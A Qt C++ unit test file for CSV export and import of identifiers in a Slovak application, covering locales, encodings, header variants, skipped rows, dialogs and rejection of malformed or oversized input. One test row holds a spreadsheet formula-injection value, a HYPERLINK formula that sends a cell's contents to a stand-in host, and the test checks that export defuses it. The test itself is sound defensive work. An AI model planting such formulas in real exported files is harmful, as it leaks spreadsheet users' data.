/*
 * Checks CSV export and import of the identifier database. ExportovatCsv and ZostavitCsv write
 * rows under the HlavickaCsv header. NacitatCsv reads a file into a VysledokCsv holding the new
 * identifiers, the skipped rows, an error, and the detected separator and encoding, only checking
 * against the database it is given. PridatZCsv adds that result to a device, and ImportovatCsv
 * chains reading, one message and adding. A DialogScript answers dialogs and records each message
 * shown. initTestCase points the application at a temporary folder that also holds the written
 * files. cleanup resets the default locale, on which the export separator depends.
 */
#include "app/modMain.h"
#include "model/claZariadenie.h"
#include "model/modCsvIdentifikatorov.h"
#include "platform/Win1250Codec.h"

#include "DialogScript.h"
#include "TestFiles.h"

#include <QLocale>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QtTest>

namespace {

// Valid codes (their last pair is the CRC of the first seven).
const QString kA = QStringLiteral("021cb801000000a2");
const QString kB = QStringLiteral("01a54dca18253042");
const QString kC = QStringLiteral("01bb1d6d132cde35");
const QString kD = QStringLiteral("01d6237b2ed91ec9");
const QString kE = QStringLiteral("01eee8b9997f5c91");
const QString kF = QStringLiteral("013f721fcb1971d2");

// One identifier's fields. naplnit passes them to Add with the name before the surname, the
// reverse of the order here.
struct Polia {
    QString kod, priezvisko, meno;
    qint32 pc;
    QString cb, poschodie;
    bool strateny;
    QString poznamky;
};

// Every field, diacritics, line breaks, quotes and every separator inside
// fields, blanks at the ends; all of it fits the Windows-1250 code page.
const Polia kVzorka[] = {
    {kA, QStringLiteral("Novák"), QStringLiteral("Ján"), 2, QStringLiteral("12"), QStringLiteral("3"), false,
     QStringLiteral("Prvý riadok\r\nDruhý; riadok, s \"úvodzovkami\"")},
    {kB, QStringLiteral("Šťastný"), QStringLiteral("Ľubomír"), 0, QStringLiteral("kancelária 4"),
     QStringLiteral("prízemie"), true, QString()},
    {kC, QStringLiteral("Kováč, \"Ďuro\""), QStringLiteral("Ôdön;Žofia"), 1234, QString(), QString(), false,
     QStringLiteral("\r\nzačína prázdnym riadkom\r\n")},
    {kD, QString(), QString(), 0, QString(), QString(), false, QString()},
    {kE, QStringLiteral(" medzera na začiatku"), QStringLiteral("a\tb"), 7, QStringLiteral("5/b"),
     QStringLiteral("-1"), true, QStringLiteral("tab\tv poznámke\r\n\r\n\"\"")},
};

// Adds the sample rows in array order, which popis later compares.
void naplnit(claZariadenie &z)
{
    for (const Polia &p : kVzorka)
        z.Identifikatory().Add(p.kod, p.strateny, p.pc, p.cb, p.poschodie, p.poznamky, p.meno, p.priezvisko);
}

// One line per identifier in collection order. Fields are joined by '|', the code is lower-cased,
// lost shows as L or -, and the sequence number is a plain number (0 when none). Comparing two of
// these lists checks both content and order.
QStringList popis(const claZariadenie &z)
{
    QStringList out;
    for (const IdentifikatorPtr &id : z.Identifikatory())
        out << QStringList{id->KodIdentifikatoraLCase(), id->Priezvisko(), id->Meno(),
                           QString::number(id->PoradoveCisloPreDanePriezvisko()), id->CisloBytuKancelarie(),
                           id->Poschodie(), id->FlagStrateny() ? QStringLiteral("L") : QStringLiteral("-"),
                           id->Poznamky()}
                   .join(QLatin1Char('|'));
    return out;
}

// The mark is cut before decoding, so that no U+FEFF starts the text.
QString utf8(const QByteArray &b)
{
    return QString::fromUtf8(b.startsWith("\xEF\xBB\xBF") ? b.mid(3) : b);
}

} // namespace

class TestModCsvIdentifikatorov : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void initTestCase()
    {
        QVERIFY(m_dir.isValid());
        // Called with the temporary folder's path.
        PripravitAplikaciu(m_dir.path());
    }
    // Several tests set the default locale, so it is reset after each one.
    void cleanup() { QLocale::setDefault(QLocale::c()); }

    void roundTrip_data();
    void roundTrip();
    void exportFollowsTheLocale_data();
    void exportFollowsTheLocale();
    void exportFailureIsReported();
    void formulaCellsBecomeText_data();
    void formulaCellsBecomeText();
    void headers_data();
    void headers();
    void skippedRowsAreListed();
    void summaryListsTwentyAndCountsTheRest();
    void cancelAddsNothing_data();
    void cancelAddsNothing();
    void nothingToAddIsOneMessage();
    void badInputIsRefused_data();
    void badInputIsRefused();
    void folderOrMissingFileIsRefused();

private:
    // Returns an empty path when writing fails, which callers can check with isEmpty.
    QString napisat(const QString &meno, const QByteArray &obsah)
    {
        const QString p = m_dir.filePath(meno);
        if (!writeFile(p, obsah))
            return QString();
        return p;
    }
    QTemporaryDir m_dir;
};

// sk_SK must give ';' and en_US ','. The "tab" row keeps the Slovak locale but forces a tab
// separator.
void TestModCsvIdentifikatorov::roundTrip_data()
{
    QTest::addColumn<QString>("lokalita");
    QTest::addColumn<QString>("kodovanie");
    QTest::addColumn<QString>("oddelovac"); // the one the file must carry

    for (const char *kod : {"utf8-bom", "utf8", "win1250"}) {
        QTest::addRow("sk %s", kod) << "sk_SK" << kod << ";";
        QTest::addRow("en %s", kod) << "en_US" << kod << ",";
    }
    QTest::addRow("tab win1250") << "tab" << "win1250" << "\t";
}

void TestModCsvIdentifikatorov::roundTrip()
{
    QFETCH(QString, lokalita);
    QFETCH(QString, kodovanie);
    QFETCH(QString, oddelovac);

    claZariadenie povodna;
    naplnit(povodna);
    QLocale::setDefault(QLocale(lokalita == QLatin1String("tab") ? QStringLiteral("sk_SK") : lokalita));
    // OddelovacCsv picks the separator from the default locale just set.
    const QChar sep = lokalita == QLatin1String("tab") ? QLatin1Char('\t') : OddelovacCsv();
    QCOMPARE(QString(sep), oddelovac);

    const QString subor = m_dir.filePath(QStringLiteral("export.csv"));
    QString chyba;
    QVERIFY2(ExportovatCsv(povodna.Identifikatory(), subor, sep, &chyba), qPrintable(chyba));
    QByteArray data = readFile(subor);
    // Export always writes the UTF-8 mark. The row's encoding is produced afterwards by rewriting
    // the file.
    QVERIFY(data.startsWith("\xEF\xBB\xBF"));
    QVERIFY(utf8(data).startsWith(HlavickaCsv().join(sep) + QStringLiteral("\r\n")));
    // "utf8-bom" keeps the file as written. The other two variants drop the mark or re-encode to
    // Windows-1250, which the sample's characters fit.
    if (kodovanie == QLatin1String("utf8"))
        data = data.mid(3);
    else if (kodovanie == QLatin1String("win1250"))
        data = Win1250Codec::fromUnicode(utf8(data));
    QVERIFY(writeFile(subor, data));

    // Read against an empty database, so no code counts as already present.
    const VysledokCsv v = NacitatCsv(subor, claZariadenie().Identifikatory());
    QVERIFY2(v.chyba.isEmpty(), qPrintable(v.chyba));
    QCOMPARE(QString(v.oddelovac), oddelovac);
    QCOMPARE(v.kodovanie, kodovanie == QLatin1String("win1250") ? QStringLiteral("Windows-1250")
                                                                 : QStringLiteral("UTF-8"));
    QVERIFY(v.preskocene.empty());
    claZariadenie nova;
    // Every sample row is added, and the device records that changes were made.
    QCOMPARE(PridatZCsv(v, nova), int(std::size(kVzorka)));
    // Every field comes back unchanged and in order, including line breaks, quotes, tabs and
    // blanks at the ends.
    QCOMPARE(popis(nova), popis(povodna));
    QVERIFY(nova.ZmenyBoli());
}

void TestModCsvIdentifikatorov::exportFollowsTheLocale_data()
{
    QTest::addColumn<QString>("lokalita");
    QTest::addColumn<QString>("riadok");
    QTest::newRow("Slovak") << "sk_SK" << "021cb801000000a2;Novák;Ján;2;12;3;0;\"Prvý riadok\r\nDruhý; riadok, s \"\"úvodzovkami\"\"\"";
    // German gets the same ';' as Slovak, and English gets ','.
    QTest::newRow("German") << "de_DE" << "021cb801000000a2;Novák;Ján;2;12;3;0;\"Prvý riadok\r\nDruhý; riadok, s \"\"úvodzovkami\"\"\"";
    QTest::newRow("English") << "en_US" << "021cb801000000a2,Novák,Ján,2,12,3,0,\"Prvý riadok\r\nDruhý; riadok, s \"\"úvodzovkami\"\"\"";
}

void TestModCsvIdentifikatorov::exportFollowsTheLocale()
{
    QFETCH(QString, lokalita);
    QFETCH(QString, riadok);
    QLocale::setDefault(QLocale(lokalita));
    claZariadenie z;
    naplnit(z);
    const QString subor = m_dir.filePath(QStringLiteral("lokalita.csv"));
    QString chyba;
    QVERIFY(ExportovatCsv(z.Identifikatory(), subor, OddelovacCsv(), &chyba));
    const QString text = utf8(readFile(subor));
    // A code is 16 characters, so the character after it in the expected row is the separator.
    const QChar sep = riadok.at(16);
    QCOMPARE(text.section(QStringLiteral("\r\n"), 0, 0),
             QStringLiteral("Kód%1Priezvisko%1Meno%1Poradové číslo%1Číslo bytu/kancelárie%1Poschodie%1Stratený%1Poznámky")
                 .arg(sep));
    QVERIFY2(text.contains(QStringLiteral("\r\n") + riadok + QStringLiteral("\r\n")), qPrintable(text));
    // Lost is 1, no number is an empty cell, blanks at the ends are quoted.
    const QStringList bunky = {kB, QStringLiteral("Šťastný"), QStringLiteral("Ľubomír"), QString(),
                               QStringLiteral("kancelária 4"), QStringLiteral("prízemie"), QStringLiteral("1"),
                               QString()};
    QVERIFY(text.contains(QStringLiteral("\r\n") + bunky.join(sep) + QStringLiteral("\r\n")));
    // kE's surname begins with a blank, so it must be quoted.
    QVERIFY(text.contains(QStringLiteral("01eee8b9997f5c91%1\" medzera na začiatku\"").arg(sep)));
    QVERIFY(text.endsWith(QStringLiteral("\r\n")));
}

void TestModCsvIdentifikatorov::exportFailureIsReported()
{
    claZariadenie z;
    naplnit(z);
    // The folders on this path do not exist, so the file cannot be created.
    const QString subor = m_dir.filePath(QStringLiteral("chyba/neexistuje/x.csv"));
    QString chyba;
    QVERIFY(!ExportovatCsv(z.Identifikatory(), subor, QLatin1Char(';'), &chyba));
    QVERIFY(chyba.startsWith(QStringLiteral("Chyba bola počas zápisu do súboru\r\n") + subor + QStringLiteral("\r\n")));
    // A failed export leaves no file behind.
    QVERIFY(!QFileInfo::exists(subor));
}

// A cell a spreadsheet would run goes out with an apostrophe in front and
// comes back without it; a cell that needs none goes out and comes back as
// it is.
void TestModCsvIdentifikatorov::formulaCellsBecomeText_data()
{
    QTest::addColumn<QString>("hodnota");
    QTest::addColumn<QString>("bunka"); // as the file carries it, ';' between cells

    // The apostrophe goes in front, and the cell is also quoted because it holds quotes.
    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")"
                       << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\"";
    QTest::newRow("+") << "+421 900 123 456" << "'+421 900 123 456";
    QTest::newRow("-") << "-1" << "'-1";
    QTest::newRow("@") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
    // A leading tab is prefixed, but the cell needs no quotes.
    QTest::newRow("TAB") << "\t=1+1" << "'\t=1+1";
    // A leading CR is prefixed, and the cell is quoted because it holds a line break.
    QTest::newRow("CR") << "\r=1+1" << "\"'\r=1+1\"";
    // A value that already starts with an apostrophe before a formula character gets one more, so
    // import strips exactly one.
    QTest::newRow("apostrophe before =") << "'=1+1" << "''=1+1";
    QTest::newRow("two apostrophes before -") << "''-2" << "'''-2";
    // An apostrophe before a letter is left alone on the way out and kept on the way back.
    QTest::newRow("apostrophe before a letter") << "'t Hooft" << "'t Hooft";
    QTest::newRow("apostrophe alone") << "'" << "'";
    QTest::newRow("dash inside") << "Nováková-Horváthová" << "Nováková-Horváthová";
    // A blank first character means no prefix, but the cell is quoted for the leading blank.
    QTest::newRow("= after a blank") << " =1" << "\" =1\"";
    QTest::newRow("empty") << "" << "";
}

void TestModCsvIdentifikatorov::formulaCellsBecomeText()
{
    QFETCH(QString, hodnota);
    QFETCH(QString, bunka);
    claZariadenie povodna;
    // In every text field the owner's data has; the code is the import's key.
    povodna.Identifikatory().Add(kA, false, 0, hodnota, hodnota, hodnota, hodnota, hodnota);
    const QString riadok = kA + QLatin1Char(';') + bunka + QLatin1Char(';') + bunka + QStringLiteral(";;") + bunka
                           + QLatin1Char(';') + bunka + QStringLiteral(";0;") + bunka + QStringLiteral("\r\n");
    // Builds the bytes in memory. utf8 strips the mark that the data starts with.
    const QByteArray data = ZostavitCsv(povodna.Identifikatory().NewEnum(), QLatin1Char(';'));
    QCOMPARE(utf8(data), HlavickaCsv().join(QLatin1Char(';')) + QStringLiteral("\r\n") + riadok);

    const VysledokCsv v = NacitatCsv(napisat(QStringLiteral("vzorce.csv"), data), claZariadenie().Identifikatory());
    QVERIFY2(v.chyba.isEmpty(), qPrintable(v.chyba));
    QVERIFY(v.preskocene.empty());
    QCOMPARE(v.nove.size(), size_t(1));
    const IdentifikatorPtr &id = v.nove.front();
    QCOMPARE(id->Priezvisko(), hodnota);
    QCOMPARE(id->Meno(), hodnota);
    QCOMPARE(id->CisloBytuKancelarie(), hodnota);
    QCOMPARE(id->Poschodie(), hodnota);
    // Notes are compared through NormalizovatRiadky, the form in which import stores them.
    QCOMPARE(id->Poznamky(), claIdentifikator::NormalizovatRiadky(hodnota));
}

// Each row is a whole file, and ocakavane is its single identifier in popis form. Only a code
// column is needed. The other columns can come in any order and in several spellings, and unknown
// columns are ignored.
void TestModCsvIdentifikatorov::headers_data()
{
    QTest::addColumn<QByteArray>("obsah");
    QTest::addColumn<QString>("ocakavane");

    // English headers in another order. The upper-case code is stored in lower case, and "1" marks
    // the identifier as lost.
    QTest::newRow("English, other order")
        << QByteArray("Lost,Notes,Floor,Flat or office,Sequence number,First name,Surname,Code\r\n"
                      "1,n,3,12,2,Jan,Novak,021CB801000000A2\r\n")
        << "021cb801000000a2|Novak|Jan|2|12|3|L|n";
    // The blanks around the code are trimmed, and the unknown column X is ignored.
    QTest::newRow("code only, tab") << QByteArray("Kód\tX\r\n 021cb801000000a2 \tignored\r\n")
                                    << "021cb801000000a2|||0|||-|";
    // The last row needs no line end. The empty sequence cell gives 0, and "Č.b." fills the flat.
    QTest::newRow("list headers, no final line end")
        << QByteArray("Identifikátor;P.č.;Č.b.;Priezvisko\r\n021cb801000000a2;;7;Kováč")
        << "021cb801000000a2|Kováč||0|7||-|";
    // Bare LF line ends are accepted, "true" counts as lost, and the LF inside the notes comes
    // back as CR LF.
    QTest::newRow("database names, LF notes")
        << QByteArray("Kod,Strateny,Pc,CisloBK,Poznamky\n021cb801000000a2,true,3,\"\",\"a\nb\"\n")
        << "021cb801000000a2|||3|||L|a\r\nb";
    // Blank lines before the header and between rows are skipped, and a row shorter than the
    // header leaves its missing cells empty.
    QTest::newRow("blank lines and short rows") << QByteArray("\r\n\r\nPriezvisko;Kód;Meno\r\n\r\nNovák;021cb801000000a2\r\n\r\n")
                                                << "021cb801000000a2|Novák||0|||-|";
    // The FF FE mark declares little-endian UTF-16, and the literal's bytes follow the machine's
    // order. Subtracting 2 from sizeof drops the literal's terminating zero.
    QTest::newRow("UTF-16 with its mark") << QByteArray("\xFF\xFE", 2) + QByteArray::fromRawData(
                                                 reinterpret_cast<const char *>(u"Kód\tPriezvisko\r\n021cb801000000a2\tŽák\r\n"),
                                                 int(sizeof(u"Kód\tPriezvisko\r\n021cb801000000a2\tŽák\r\n") - 2))
                                          << "021cb801000000a2|Žák||0|||-|";
}

void TestModCsvIdentifikatorov::headers()
{
    QFETCH(QByteArray, obsah);
    QFETCH(QString, ocakavane);
    const QString subor = napisat(QStringLiteral("hlavicky.csv"), obsah);
    const VysledokCsv v = NacitatCsv(subor, claZariadenie().Identifikatory());
    QVERIFY2(v.chyba.isEmpty(), qPrintable(v.chyba));
    QVERIFY(v.preskocene.empty());
    claZariadenie z;
    QCOMPARE(PridatZCsv(v, z), 1);
    QCOMPARE(popis(z), QStringList{ocakavane});
}

void TestModCsvIdentifikatorov::skippedRowsAreListed()
{
    claZariadenie z;
    z.Identifikatory().Add(kA, false, 2, QString(), QString(), QString(), QStringLiteral("Ján"),
                           QStringLiteral("Novák"));
    const QByteArray obsah = QStringLiteral("Kód;Priezvisko;Poradové číslo;Stratený;Poznámky\r\n" // 1
                                            "%1;Prvý;;0;\"dva\r\nriadky\"\r\n"                   // 2-3
                                            "021CB801000000A2;Duplicitný v databáze\r\n"          // 4
                                            "%1;Duplicitný v súbore\r\n"                          // 5
                                            "021cb801000000a;Krátky\r\n"                          // 6
                                            "021cb801000000g2;Znak\r\n"                           // 7
                                            "021cb801000000a3;Súčet\r\n"                          // 8
                                            "%2;Písmená;abc\r\n"                                  // 9
                                            "%2;Záporné;-3\r\n"                                   // 10
                                            "%2;Stratený?;;možno\r\n"                             // 11
                                            ";Bez kódu\r\n"                                        // 12
                                            "%2;Dobrý;1,5;1\r\n")                                 // 13
                                 .arg(kB, kC)
                                 .toUtf8();
    const QString subor = napisat(QStringLiteral("zle.csv"), obsah);
    const VysledokCsv v = NacitatCsv(subor, z.Identifikatory());
    QVERIFY2(v.chyba.isEmpty(), qPrintable(v.chyba));
    QCOMPARE(int(v.nove.size()), 2);
    QCOMPARE(v.nove[0]->KodIdentifikatoraLCase(), kB);
    QCOMPARE(v.nove[1]->KodIdentifikatoraLCase(), kC);
    QCOMPARE(v.nove[1]->PoradoveCisloPreDanePriezvisko(), 2); // 1,5 rounds to the even 2
    QVERIFY(v.nove[1]->FlagStrateny());

    QStringList riadky;
    for (const PreskocenyRiadokCsv &p : v.preskocene)
        riadky << QString::number(p.riadok) + QLatin1Char(' ') + p.kod + QLatin1Char(' ') + p.dovod;
    // A duplicate in the database names its owner with the sequence number. A duplicate within the
    // file names the owner from the earlier row. An empty code gets the length message with an
    // empty code.
    const QStringList ocakavane = {
        QStringLiteral("4 %1 Už existuje identifikátor s takýmto kódom: Novák Ján (002)").arg(kA),
        QStringLiteral("5 %1 Už existuje identifikátor s takýmto kódom: Prvý").arg(kB),
        QStringLiteral("6 021cb801000000a Identifikátor musí mať dĺžku 16 znakov"),
        QStringLiteral("7 021cb801000000g2 Identifikátor môže obsahovať len znaky 0..9, A..F"),
        QStringLiteral("8 021cb801000000a3 Kontrolná suma identifikátora je nesprávna"),
        QStringLiteral("9 %1 Poradové číslo nie je číselná hodnota").arg(kC),
        QStringLiteral("10 %1 Poradové číslo musí mať aspoň hodnotu 1").arg(kC),
        QStringLiteral("11 %1 Stratený musí byť 1 alebo 0").arg(kC),
        QStringLiteral("12  Identifikátor musí mať dĺžku 16 znakov"),
    };
    QCOMPARE(riadky, ocakavane);

    // The summary gives the path, the count to add, the count skipped, and then one "Riadok n: …"
    // line per skipped row.
    const QString suhrn = SuhrnCsv(subor, v);
    QVERIFY(suhrn.startsWith(subor + QStringLiteral("\r\nPočet identifikátorov na pridanie: 2\r\n"
                                                   "Počet preskočených riadkov: 9\r\nRiadok 4: ")));
    QVERIFY(suhrn.contains(QStringLiteral("\r\nRiadok 12: Identifikátor musí mať dĺžku 16 znakov")));
    // The database was only read.
    QCOMPARE(z.Identifikatory().Count(), 1);
    QVERIFY(!z.ZmenyBoli());
}

void TestModCsvIdentifikatorov::summaryListsTwentyAndCountsTheRest()
{
    QByteArray obsah = "Kód\r\n";
    // Each bad row is kept from the valid kD row by a line end, so kD is read but does not enter
    // the skipped count.
    for (int i = 0; i < 25; ++i)
        obsah += "zly" + QByteArray::number(i) + "\r\n";
    obsah += kD.toLatin1() + "\r\n";
    const QString subor = napisat(QStringLiteral("dvadsat.csv"), obsah);
    const VysledokCsv v = NacitatCsv(subor, claZariadenie().Identifikatory());
    QCOMPARE(int(v.preskocene.size()), 25);
    const QString suhrn = SuhrnCsv(subor, v);
    QCOMPARE(suhrn.count(QStringLiteral("\r\nRiadok ")), 20);
    QVERIFY(suhrn.contains(QStringLiteral("\r\nRiadok 21: zly19 - ")));
    QVERIFY(!suhrn.contains(QStringLiteral("zly20")));
    QVERIFY(suhrn.endsWith(QStringLiteral("\r\n... a ďalšie preskočené riadky: 5")));
}

// Only Yes adds the two valid rows. No and Cancel both leave the database as it was.
void TestModCsvIdentifikatorov::cancelAddsNothing_data()
{
    QTest::addColumn<int>("odpoved");
    QTest::addColumn<int>("pridane");
    QTest::newRow("Yes") << int(UiDialogs::AnswerYes) << 2;
    QTest::newRow("No") << int(UiDialogs::AnswerNo) << 0;
    QTest::newRow("Cancel") << int(UiDialogs::AnswerCancel) << 0;
}

void TestModCsvIdentifikatorov::cancelAddsNothing()
{
    QFETCH(int, odpoved);
    QFETCH(int, pridane);
    const QString subor =
        napisat(QStringLiteral("otazka.csv"), QStringLiteral("Kód;Meno\r\n%1;A\r\n%2;B\r\nzly;C\r\n").arg(kE, kF).toUtf8());
    claZariadenie z;
    z.Identifikatory().Add(kA, false, 0, {}, {}, {}, {}, {});
    DialogScript ds;
    // Queues the answer that the DialogScript gives to the first question.
    ds.answers.push_back(UiDialogs::Answer(odpoved));
    QCOMPARE(ImportovatCsv(subor, z), pridane);
    QCOMPARE(ds.messages.size(), 1);
    const UiDialogs::MessageRequest &m = ds.messages.front();
    QCOMPARE(m.buttons, UiDialogs::YesNoCancel);
    QCOMPARE(m.icon, UiDialogs::Question);
    // No is the default button, so confirming without choosing adds nothing.
    QCOMPARE(m.defaultButton, UiDialogs::AnswerNo);
    QVERIFY(m.text.contains(QStringLiteral("Počet identifikátorov na pridanie: 2")));
    QVERIFY(m.text.contains(QStringLiteral("Riadok 4: zly - ")));
    QVERIFY(m.text.endsWith(QStringLiteral("Pridať identifikátory do databázy?")));
    QCOMPARE(z.Identifikatory().Count(), 1 + pridane);
    QCOMPARE(z.ZmenyBoli(), pridane > 0);
}

// When every code is already present, there is one Ok message and no question, and nothing
// changes.
void TestModCsvIdentifikatorov::nothingToAddIsOneMessage()
{
    const QString subor = napisat(QStringLiteral("nic.csv"), QStringLiteral("Kód\r\n%1\r\n").arg(kA).toUtf8());
    claZariadenie z;
    z.Identifikatory().Add(kA, false, 0, {}, {}, {}, {}, {});
    DialogScript ds;
    QCOMPARE(ImportovatCsv(subor, z), 0);
    QCOMPARE(ds.messages.size(), 1);
    QCOMPARE(ds.messages.front().buttons, UiDialogs::Ok);
    QCOMPARE(ds.messages.front().icon, UiDialogs::Exclamation);
    QVERIFY(ds.messages.front().text.contains(QStringLiteral("Počet identifikátorov na pridanie: 0")));
    QVERIFY(!z.ZmenyBoli());
}

void TestModCsvIdentifikatorov::badInputIsRefused_data()
{
    QTest::addColumn<QByteArray>("obsah");
    // A value above 0 must match exactly. Otherwise any line number is accepted and only the
    // reason is checked.
    QTest::addColumn<int>("riadok"); // 0: the message names no line
    QTest::addColumn<QString>("dovod");

    const QByteArray hlavicka = "Kód;Poznámky\r\n";
    const QByteArray dobry = kA.toLatin1() + ";ok\r\n";
    QTest::newRow("10 MB field") << hlavicka + dobry + kB.toLatin1() + ";" + QByteArray(10 * 1024 * 1024, 'x') + "\r\n"
                                 << 3 << "Pole je dlhšie ako 65536 znakov";
    // The quoted field never closes, yet the length limit stops reading first and gives the
    // reported reason.
    QTest::newRow("10 MB quoted field") << hlavicka + dobry + kB.toLatin1() + ";\"" + QByteArray(10 * 1024 * 1024, 'x')
                                        << 3 << "Pole je dlhšie ako 65536 znakov";
    QTest::newRow("quote never closed") << hlavicka + dobry + dobry + kB.toLatin1() + ";\"a\r\nb\r\n" << 4
                                        << "Úvodzovky nie sú uzavreté";
    QTest::newRow("text after the closing quote") << hlavicka + kB.toLatin1() + ";\"a\r\nb\"c\r\n" << 3
                                                  << "Za uzavretými úvodzovkami nasleduje text";
    // An explicit length keeps the NUL inside the byte array.
    QTest::newRow("NUL bytes") << hlavicka + dobry + dobry + QByteArray("x\0y;z\r\n", 7) << 4
                               << "Súbor obsahuje binárne údaje, nie je to text CSV";
    QByteArray milion = hlavicka;
    // Reserving once saves regrowing the buffer while a million rows are appended.
    milion.reserve(hlavicka.size() + 1000000 * 20);
    for (int i = 0; i < 1000000; ++i)
        milion += dobry;
    QTest::newRow("a million rows") << milion << kCsvMaxRiadkov + 2 << "Súbor má viac ako 100000 riadkov s údajmi";
    QByteArray binarny(4096, '\0');
    // A fixed seed makes the random content the same on every run.
    QRandomGenerator gen(42);
    for (char &c : binarny)
        c = char(gen.bounded(256));
    // The zero byte at index 100 ensures the file holds binary data. Where it falls in lines
    // depends on the random line breaks, so no line number is expected.
    binarny[100] = '\0';
    QTest::newRow("binary file") << binarny << -1 << "Súbor obsahuje binárne údaje, nie je to text CSV";
    QTest::newRow("no code column") << QByteArray("Meno;Priezvisko\r\nJán;Novák\r\n") << 1
                                    << "Chýba riadok hlavičky so stĺpcom Kód";
    QTest::newRow("empty file") << QByteArray() << 1 << "Chýba riadok hlavičky so stĺpcom Kód";
}

void TestModCsvIdentifikatorov::badInputIsRefused()
{
    QFETCH(QByteArray, obsah);
    QFETCH(int, riadok);
    QFETCH(QString, dovod);
    // The file name contains a blank.
    const QString subor = napisat(QStringLiteral("zly vstup.csv"), obsah);
    QVERIFY(!subor.isEmpty());

    claZariadenie z;
    // One identifier already exists, so the final count shows that nothing was added.
    z.Identifikatory().Add(kF, false, 0, {}, {}, {}, {}, {});
    DialogScript ds;
    // Were a question asked, Yes would add rows, and the count check below would fail.
    ds.answers.push_back(UiDialogs::AnswerYes); // would add, were there a question
    QCOMPARE(ImportovatCsv(subor, z), -1);
    QCOMPARE(ds.messages.size(), 1);
    const UiDialogs::MessageRequest &m = ds.messages.front();
    QCOMPARE(m.icon, UiDialogs::Exclamation);
    QCOMPARE(m.buttons, UiDialogs::Ok);
    QVERIFY2(m.text.startsWith(QStringLiteral("Súbor nie je možné importovať\r\n") + subor + QStringLiteral("\r\n")),
             qPrintable(m.text));
    if (riadok > 0)
        QCOMPARE(m.text.section(QStringLiteral("\r\n"), 2), QStringLiteral("Riadok %1: %2").arg(riadok).arg(dovod));
    else
        QVERIFY2(QRegularExpression(QStringLiteral("\r\nRiadok \\d+: ") + QRegularExpression::escape(dovod) + QLatin1Char('$'))
                     .match(m.text)
                     .hasMatch(),
                 qPrintable(m.text));
    QCOMPARE(z.Identifikatory().Count(), 1);
    QVERIFY(!z.ZmenyBoli());
}

void TestModCsvIdentifikatorov::folderOrMissingFileIsRefused()
{
    // A folder and a missing file both get the "Neexistuje súbor" error and no identifiers.
    for (const QString &subor : {m_dir.path(), m_dir.filePath(QStringLiteral("nie je.csv"))}) {
        const VysledokCsv v = NacitatCsv(subor, claZariadenie().Identifikatory());
        QCOMPARE(v.chyba, QStringLiteral("Súbor nie je možné importovať\r\n") + subor + QStringLiteral("\r\nNeexistuje súbor"));
        QVERIFY(v.nove.empty());
    }
}

QTEST_GUILESS_MAIN(TestModCsvIdentifikatorov)
#include "test_modCsvIdentifikatorov.moc"
